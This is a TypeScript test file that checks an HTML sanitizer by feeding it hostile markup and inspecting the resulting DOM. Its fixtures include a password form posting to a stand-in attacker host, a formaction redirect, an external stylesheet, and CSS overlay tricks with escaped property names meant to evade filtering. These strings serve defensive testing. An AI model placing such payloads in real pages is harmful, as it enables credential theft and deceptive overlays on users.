/*
 * Runs sanitizeHtml on hostile and ordinary markup and judges the result as parsed DOM, not as
 * text. One table looks for elements and attributes that must be gone, the next for overlay
 * positions, and the last test for markup that must survive.
 */
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './html_content';

/**
 * The div is never attached to the page, yet queries and el.style still show how the browser reads
 * the cleaned markup.
 */
function cleaned(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = sanitizeHtml(html);
  return box;
}

describe('server HTML shown inside a page', () => {
  it.each([
    ['a password form posting elsewhere', '<form action="https://evil.test/steal" method="post">Log in <input type="password" name="p"><button>Go</button></form>', 'form, input, button'],
    ['a button that posts through formaction', '<button formaction="https://evil.test/">Go</button>', 'button, [formaction]'],
    ['text areas and choices', '<textarea>t</textarea><select><option>o</option></select>', 'textarea, select, option'],
    ['a style sheet for the whole app', '<style>body { display: none }</style><link rel="stylesheet" href="https://evil.test/a.css">', 'style, link'],
    ['a dialog and a popover', '<dialog open>d</dialog><div popover>p</div>', 'dialog, [popover]'],
  ])('drops %s', (_n, html, selector) => {
    expect(cleaned(html).querySelectorAll(selector)).toHaveLength(0);
  });

  // In CSS, \69 is an escape for the letter i, so posit\69on is the property position; a plain
  // text search would miss it.
  it.each([
    ['fixed', 'position: fixed; inset: 0; z-index: 9999'],
    ['sticky', 'position: sticky; top: 0'],
    ['fixed, escaped', 'posit\\69on: fixed'],
    ['fixed, behind a comment and !important', 'position: /* x */ fixed !important'],
  ])('takes away %s positioning and keeps the rest of the style', (_n, style) => {
    const el = cleaned(`<div style="${style}; color: red">over</div>`).querySelector('div')!;
    expect(el.style.position).toBe('');
    expect(el.style.color).toBe('red');
  });

  it('keeps ordinary markup, and drops a style that held only the position', () => {
    const box = cleaned('<p><b>bold</b> <a href="https://srv/x">link</a></p><span style="position: fixed">s</span>');
    expect(box.querySelector('b')?.textContent).toBe('bold');
    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://srv/x');
    // With position removed no declaration is left, so the cleaner's hook drops the whole
    // attribute.
    expect(box.querySelector('span')?.hasAttribute('style')).toBe(false);
  });
});
